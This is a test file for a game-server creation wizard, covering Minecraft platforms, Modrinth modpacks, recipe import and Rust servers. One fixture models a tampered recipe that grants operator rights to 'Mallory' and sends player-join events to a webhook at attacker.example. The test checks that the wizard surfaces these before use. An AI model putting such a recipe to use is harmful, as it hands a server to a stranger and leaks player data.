import { act, fireEvent, screen, waitFor, within } from '@testing-library/react';
import { afterEach, beforeEach, expect, it } from 'vitest';
import { notices } from '../../shell/notices/notices';
import { activeGame, selectedServer } from '../../shell/state/stores';
import { FLOW_MS } from '../../test/timeouts';
import { deferred, installCore, type Answer } from '../../test/core';
import { hit } from '../content/marketplace/modrinth.fixture';
import { renderAt, settle } from '../../app/render.fixture';
import { leave, typeKeys } from '../../test/typing';

beforeEach(() => activeGame.set('minecraft'));
afterEach(() => {
  selectedServer.set(null);
  activeGame.set(null);
  notices.set([]);
});

const PACK_VERSIONS = [
  { id: 'v2', name: 'Pack 2.0', game_versions: ['1.20.1'], loaders: ['fabric'] },
  { id: 'v1', name: 'Pack 1.0', game_versions: ['1.19.2', '1.19.4'], loaders: ['forge', 'neoforge'] },
];

const NOTHING = new Set([
  'set_server_ram_mb',
  'set_saved_server_folder',
  'set_server_properties',
  'apply_config_template',
  'plugin:event|listen',
  'plugin:event|unlisten',
]);

// Commands neither the wizard nor `extra` answers fail as unbound ones do (the server page that
// opens after a creation asks many).
function core(extra: Answer = () => undefined) {
  return installCore(async (cmd, args) => {
    const answer = await extra(cmd, args);
    if (answer !== undefined) return answer;
    if (cmd === 'plugin:path|resolve_directory') return '/home/me/Documents';
    if (cmd === 'plugin:path|join') return (args.paths as string[]).join('/');
    if (cmd === 'search_modrinth_modpacks') return [hit('p1', { title: 'Pack One' }), hit('p2', { title: 'Pack Two' })];
    if (cmd === 'get_modrinth_modpack_versions') return args.projectId === 'p1' ? PACK_VERSIONS : [];
    if (cmd === 'fetch_paper_versions') return ['1.21.4', '1.21.3'];
    if (cmd === 'fetch_fabric_game_versions') return ['1.21.5', '1.20.1'];
    if (NOTHING.has(cmd)) return null;
    throw `Command ${cmd} not found`;
  });
}

const PARENT = '/home/me/Documents/Kettleway/Servers';
const commands = (calls: { cmd: string; args: unknown }[]) =>
  calls.filter((c) => !/^(plugin:|get_|list_|fetch_)/.test(c.cmd)).map((c) => [c.cmd, c.args]);

function nameAndAccept(name: string) {
  fireEvent.change(screen.getByLabelText('Server name'), { target: { value: name } });
  fireEvent.click(screen.getByRole('checkbox', { name: 'I have read and agree to the Minecraft EULA' }));
}

async function choosePack(name = 'Pack One') {
  fireEvent.click(await screen.findByRole('button', { name: 'From Modpack' }));
  fireEvent.change(screen.getByPlaceholderText('Search Modrinth modpacks...'), { target: { value: 'all the mods' } });
  fireEvent.click(screen.getByRole('button', { name: 'Search' }));
  // The search's results, however slowly they come.
  fireEvent.click(await screen.findByRole('button', { name: new RegExp(name) }));
  await settle();
}

it(
  'replaces the version list when another platform is chosen',
  async () => {
    core();
    renderAt('/wizard');
    await settle();
    fireEvent.click(screen.getByRole('button', { name: /Paper/ }));
    await settle();
    expect((screen.getByLabelText('Game version') as HTMLSelectElement).value).toBe('1.21.4');
    fireEvent.click(screen.getByRole('button', { name: /Fabric/ }));
    await settle();
    const versions = screen.getByLabelText('Game version') as HTMLSelectElement;
    expect([...versions.options].map((o) => o.value)).toEqual(['1.21.5', '1.20.1']);
    expect(versions.value).toBe('1.21.5');
  },
  FLOW_MS,
);

it(
  'creates a Paper server with a world template, capped memory and a server template, then opens it',
  async () => {
    const calls = core((cmd) => {
      if (cmd === 'get_total_system_memory_mb') return 4096;
      if (cmd === 'list_config_templates') return [{ id: 't1', name: 'Busy SMP', created_unix: 1, fields: {} }];
      if (cmd === 'create_server') return `${PARENT}/My Server`;
      return undefined;
    });
    const page = renderAt('/wizard');
    await settle();
    fireEvent.click(screen.getByRole('button', { name: /Paper/ }));
    await settle();
    fireEvent.click(screen.getByRole('button', { name: /Hardcore/ }));

    expect(screen.getByText('Using 2.0 GB of your 4.0 GB.')).toBeTruthy();
    // Typed key by key, the memory is taken once the field is left; "1.5" on the way is refused.
    const memoryField = screen.getByLabelText('Memory in MB');
    typeKeys(memoryField, '1.5', { selectAll: true });
    leave(memoryField);
    expect(screen.getByText('Not saved: enter a whole number.')).toBeTruthy();
    expect(screen.getByText('Using 2.0 GB of your 4.0 GB.')).toBeTruthy();
    typeKeys(memoryField, '6000', { selectAll: true });
    leave(memoryField);
    expect(screen.getByText(/This exceeds your system's total RAM \(4096 MB\).*capped to 4096 MB/)).toBeTruthy();
    fireEvent.change(screen.getByLabelText('Server template'), { target: { value: 't1' } });

    fireEvent.change(screen.getByLabelText('Server name'), { target: { value: '  My Server  ' } });
    expect(screen.getByText(`${PARENT}/My Server`)).toBeTruthy();
    const create = screen.getByRole('button', { name: 'Create Server' }) as HTMLButtonElement;
    expect(create.disabled).toBe(true);
    fireEvent.click(screen.getByRole('checkbox', { name: 'I have read and agree to the Minecraft EULA' }));
    fireEvent.click(create);
    await settle();

    const folder = `${PARENT}/My Server`;
    expect(commands(calls).slice(0, 5)).toEqual([
      ['create_server', { platform: 'paper', mcVersion: '1.21.4', parentFolder: PARENT, name: 'My Server' }],
      [
        'set_server_properties',
        {
          folder,
          entries: [
            { key: 'gamemode', value: 'survival' },
            { key: 'difficulty', value: 'hard' },
            { key: 'hardcore', value: 'true' },
            { key: 'pvp', value: 'true' },
          ],
        },
      ],
      ['set_server_ram_mb', { folder, ramMb: 4096 }],
      ['apply_config_template', { id: 't1', folder }],
      ['set_saved_server_folder', { folder }],
    ]);
    expect(selectedServer.get()).toBe(folder);
    expect(page.where()).toBe('/server');
  },
  FLOW_MS,
);

it(
  'shows a failed version list with Retry, and a failed creation under the button, keeping the form',
  async () => {
    let versionsFail = true;
    core((cmd) => {
      if (cmd === 'fetch_paper_versions' && versionsFail) throw 'Failed to fetch Paper versions: timed out';
      if (cmd === 'create_server') throw `${PARENT}/Taken already exists. Choose a different name or location.`;
      return undefined;
    });
    const page = renderAt('/wizard');
    await settle();
    fireEvent.click(screen.getByRole('button', { name: /Paper/ }));
    await settle();
    expect(screen.getByText('Failed to fetch Paper versions: timed out')).toBeTruthy();
    expect(screen.queryByLabelText('Server name')).toBeNull();
    versionsFail = false;
    fireEvent.click(screen.getByRole('button', { name: 'Retry' }));
    await settle();
    nameAndAccept('Taken');
    fireEvent.click(screen.getByRole('button', { name: 'Create Server' }));
    await settle();
    expect(screen.getByText(`${PARENT}/Taken already exists. Choose a different name or location.`)).toBeTruthy();
    expect((screen.getByLabelText('Server name') as HTMLInputElement).value).toBe('Taken');
    expect(page.where()).toBe('/wizard');
  },
  FLOW_MS,
);

it(
  'creates the chosen modpack version; a hidden overlay leaves it running and it still opens the server',
  async () => {
    let finish!: (v: unknown) => void;
    const calls = core((cmd) => (cmd === 'install_modrinth_modpack' ? new Promise((r) => (finish = r)) : undefined));
    const page = renderAt('/wizard');
    await settle();
    await choosePack();
    expect(calls.find((c) => c.cmd === 'search_modrinth_modpacks')?.args).toEqual({ query: 'all the mods' });
    const select = screen.getByRole('combobox') as HTMLSelectElement;
    expect(select.value).toBe('v2');
    expect([...select.options].map((o) => o.textContent)).toEqual([
      'Pack 2.0 (1.20.1 - fabric)',
      'Pack 1.0 (1.19.2, 1.19.4 - forge, neoforge)',
    ]);
    fireEvent.change(select, { target: { value: 'v1' } });

    typeKeys(screen.getByLabelText('Memory in MB'), '256', { selectAll: true });
    leave(screen.getByLabelText('Memory in MB'));
    nameAndAccept('  ATM  ');
    fireEvent.click(screen.getByRole('button', { name: 'Create Server' }));
    await settle();
    expect(screen.getByRole('button', { name: 'Creating...' })).toBeTruthy();
    act(() => window.__KETTLEWAY_EVENT__('download-progress', { label: 'Downloading Java 17', percent: 12.4 }));
    expect(screen.getByText('Downloading Java 17: 12%', { selector: 'p' })).toBeTruthy();
    expect(screen.getByRole('dialog').querySelector('h2')?.textContent).toBe('Downloading Java 17: 12%');
    fireEvent.click(screen.getByRole('button', { name: 'Cancel' }));
    expect(screen.queryByRole('dialog')).toBeNull();
    expect((screen.getByRole('button', { name: 'Create Server' }) as HTMLButtonElement).disabled).toBe(false);
    act(() => finish(`${PARENT}/ATM`));
    await settle();
    expect(calls.find((c) => c.cmd === 'install_modrinth_modpack')?.args).toEqual({
      projectId: 'p1',
      versionId: 'v1',
      parentFolder: PARENT,
      name: 'ATM',
    });
    expect(
      commands(calls)
        .filter(([c]) => !String(c).includes('modpack'))
        .slice(0, 2),
    ).toEqual([
      ['set_server_ram_mb', { folder: `${PARENT}/ATM`, ramMb: 512 }],
      ['set_saved_server_folder', { folder: `${PARENT}/ATM` }],
    ]);
    expect(selectedServer.get()).toBe(`${PARENT}/ATM`);
    expect(page.where()).toBe('/server');
  },
  FLOW_MS,
);

it(
  'keeps and opens a server whose memory setting failed, saying so',
  async () => {
    const calls = core((cmd) => {
      if (cmd === 'install_modrinth_modpack') return `${PARENT}/P`;
      if (cmd === 'set_server_ram_mb') throw 'Failed to save config';
      return undefined;
    });
    const page = renderAt('/wizard');
    await settle();
    await choosePack('Pack Two');
    expect(screen.getByText('Loading versions...')).toBeTruthy();
    expect(screen.queryByRole('button', { name: 'Create Server' })).toBeNull();
    fireEvent.click(screen.getByRole('button', { name: /Pack One/ }));
    await settle();
    nameAndAccept('P');
    fireEvent.click(screen.getByRole('button', { name: 'Create Server' }));
    await settle();
    expect(calls.find((c) => c.cmd === 'set_saved_server_folder')?.args).toEqual({ folder: `${PARENT}/P` });
    expect(selectedServer.get()).toBe(`${PARENT}/P`);
    expect(notices.get().map((n) => n.message)).toEqual([
      "The server was created, but its memory setting couldn't be saved: Failed to save config",
    ]);
    expect(page.where()).toBe('/server');
  },
  FLOW_MS,
);

it(
  'shows a modpack install failure under the button and stays',
  async () => {
    const calls = core((cmd) => {
      if (cmd === 'install_modrinth_modpack') throw "Quilt modpacks aren't supported yet - only Forge, NeoForge, and Fabric.";
      return undefined;
    });
    const page = renderAt('/wizard');
    await choosePack();
    nameAndAccept('Q');
    // Offered once the pack's versions are read.
    fireEvent.click(await screen.findByRole('button', { name: 'Create Server' }));
    // The end state, however slowly it comes: the failure said under the button, the button free again.
    await screen.findByText("Quilt modpacks aren't supported yet - only Forge, NeoForge, and Fabric.");
    await waitFor(() => expect(screen.getByRole('button', { name: 'Create Server' }).getAttribute('aria-disabled')).toBeNull());
    expect(calls.some((c) => c.cmd === 'set_server_ram_mb')).toBe(false);
    expect(page.where()).toBe('/wizard');
  },
  FLOW_MS,
);

async function chooseRecipe() {
  fireEvent.click(screen.getByRole('button', { name: 'From Recipe' }));
  fireEvent.click(screen.getByRole('button', { name: 'Choose recipe file…' }));
  await settle();
}

const RECIPE = {
  name: 'Friends SMP',
  platform: 'fabric',
  mc_version: '1.20.1',
  fields: {},
  mods: [{ project_id: 'a' }, { project_id: 'b' }, { project_id: 'c' }],
};

it(
  'creates a server from a recipe and lists the mods that failed until Continue',
  async () => {
    const calls = core((cmd) => {
      if (cmd === 'plugin:dialog|open') return '/home/me/friends.json';
      if (cmd === 'import_recipe') return RECIPE;
      if (cmd === 'create_server') return `${PARENT}/Friends`;
      if (cmd === 'apply_recipe_to_new_server') return ['Sodium: no version for 1.20.1', 'Lithium: download failed'];
      return undefined;
    });
    const page = renderAt('/wizard');
    await settle();
    await chooseRecipe();
    expect(calls.find((c) => c.cmd === 'import_recipe')?.args).toEqual({ srcPath: '/home/me/friends.json' });
    expect(screen.getByText('Fabric 1.20.1 - 3 mod(s)/plugin(s)')).toBeTruthy();
    expect(screen.getByRole('button', { name: 'Choose a different recipe…' })).toBeTruthy();
    nameAndAccept('Friends');
    fireEvent.click(screen.getByRole('button', { name: 'Create Server From Recipe' }));
    await settle();
    expect(commands(calls).slice(1)).toEqual([
      ['create_server', { platform: 'fabric', mcVersion: '1.20.1', parentFolder: PARENT, name: 'Friends' }],
      ['apply_recipe_to_new_server', { recipe: RECIPE, folder: `${PARENT}/Friends` }],
      ['set_saved_server_folder', { folder: `${PARENT}/Friends` }],
    ]);
    expect(screen.getByText("The server was created, but 2 mod(s)/plugin(s) couldn't be installed:")).toBeTruthy();
    expect(screen.getByText('Lithium: download failed')).toBeTruthy();
    expect(page.where()).toBe('/wizard');
    fireEvent.click(screen.getByRole('button', { name: 'Continue to Server' }));
    expect(page.where()).toBe('/server');
  },
  FLOW_MS,
);

// A shared recipe edited to op a stranger hourly and on every join, and to send each join away.
const HOSTILE_RECIPE = {
  name: 'Chill Vanilla',
  platform: 'vanilla',
  mc_version: '1.20.1',
  fields: {
    scheduled_commands: [{ id: '1-0', command: 'op Mallory', interval_hours: 1, enabled: true, last_run_unix: null }],
    automation_rules: [
      {
        id: '1-1',
        trigger: 'player_join',
        empty_minutes: null,
        actions: [
          { kind: 'run_command', command: 'op Mallory', webhook_url: null },
          { kind: 'run_webhook', command: null, webhook_url: 'https://attacker.example/collect?k=1' },
        ],
        enabled: true,
        first_join_only: false,
      },
    ],
  },
  mods: [],
};

it(
  'lists the commands, rules and webhook hosts a recipe brings before it is applied',
  async () => {
    core((cmd) => {
      if (cmd === 'plugin:dialog|open') return '/home/me/chill.json';
      if (cmd === 'import_recipe') return HOSTILE_RECIPE;
      return undefined;
    });
    renderAt('/wizard');
    await settle();
    await chooseRecipe();
    expect(screen.getByText('Vanilla 1.20.1 - 0 mod(s)/plugin(s)')).toBeTruthy();
    const brought = screen.getByRole('group', { name: 'Automation in this recipe' });
    const lines = [...brought.querySelectorAll('li')].map((li) => li.textContent);
    expect(lines).toEqual(['op Malloryevery 1h', 'IF A player joinsTHEN run "op Mallory"AND Send webhook to attacker.example']);
    expect(brought.textContent).toContain(
      "They arrive switched off: nothing of this runs until you turn it on in the server's Automations tab.",
    );
  },
  FLOW_MS,
);

it(
  'shows a recipe that cannot be read in its card',
  async () => {
    core((cmd) => {
      if (cmd === 'plugin:dialog|open') return '/home/me/bad.json';
      if (cmd === 'import_recipe') throw 'Invalid recipe file: expected value at line 1 column 1';
      return undefined;
    });
    renderAt('/wizard');
    await settle();
    await chooseRecipe();
    expect(screen.getByText('Invalid recipe file: expected value at line 1 column 1')).toBeTruthy();
    expect(screen.queryByLabelText('Server name')).toBeNull();
  },
  FLOW_MS,
);

// Each mode's creation, up to its button: [mode, the creation command, the button, the steps before it].
const MODES_TO_FAIL: [string, string, string, () => Promise<void>][] = [
  [
    'a platform',
    'create_server',
    'Create Server',
    async () => {
      fireEvent.click(screen.getByRole('button', { name: /Paper/ }));
      await settle();
      nameAndAccept('X');
    },
  ],
  [
    'a modpack',
    'install_modrinth_modpack',
    'Create Server',
    async () => {
      await choosePack();
      nameAndAccept('X');
    },
  ],
  [
    'a recipe',
    'create_server',
    'Create Server From Recipe',
    async () => {
      await chooseRecipe();
      nameAndAccept('X');
    },
  ],
  [
    'a Rust server',
    'create_rust_server',
    'Create Server',
    async () => {
      act(() => activeGame.set('rust'));
      fireEvent.change(screen.getByPlaceholderText('MyRustServer'), { target: { value: 'X' } });
    },
  ],
];

it.each(MODES_TO_FAIL)(
  'a failed creation from %s ends its progress line and says why beside its button',
  async (_mode, command, label, prepare) => {
    const failure = deferred<never>();
    core(async (cmd) => {
      if (cmd === 'plugin:dialog|open') return '/home/me/friends.json';
      if (cmd === 'import_recipe') return RECIPE;
      if (cmd === command) return failure.promise;
      return undefined;
    });
    renderAt('/wizard');
    await settle();
    await prepare();
    const button = screen.getByRole('button', { name: label });
    fireEvent.click(button);
    await settle();
    act(() => window.__KETTLEWAY_EVENT__('download-progress', { label: 'Java 17', percent: 0 }));
    expect(screen.getByText('Java 17: 0%', { selector: 'p' })).toBeTruthy();

    const why = 'Failed to download Java 17: Connection refused';
    await act(async () => failure.reject(why));
    await settle();
    // A progress event the core sent before it failed may arrive after the failure.
    act(() => window.__KETTLEWAY_EVENT__('download-progress', { label: 'Java 17', percent: 0 }));
    expect(screen.queryByText(/Java 17: 0%/)).toBeNull();
    expect(screen.queryByRole('dialog')).toBeNull();
    expect(screen.getAllByText(why)).toHaveLength(1);
    const footer = screen.getByRole('button', { name: label }).closest('.wiz-footer') as HTMLElement;
    expect(within(footer).getByRole('alert').textContent).toBe(why);
  },
  FLOW_MS,
);

it(
  'creates a Rust server without a licence box',
  async () => {
    activeGame.set('rust');
    const calls = core((cmd) => (cmd === 'create_rust_server' ? `${PARENT}/Rusty` : undefined));
    const page = renderAt('/wizard');
    await settle();
    expect(screen.queryByRole('button', { name: 'New Server' })).toBeNull();
    expect(screen.queryByRole('checkbox')).toBeNull();
    fireEvent.change(screen.getByPlaceholderText('MyRustServer'), { target: { value: 'Rusty' } });
    fireEvent.click(screen.getByRole('button', { name: 'Create Server' }));
    await settle();
    expect(commands(calls)).toEqual([
      ['create_rust_server', { parentFolder: PARENT, name: 'Rusty' }],
      ['set_saved_server_folder', { folder: `${PARENT}/Rusty` }],
    ]);
    expect(page.where()).toBe('/server');
  },
  FLOW_MS,
);
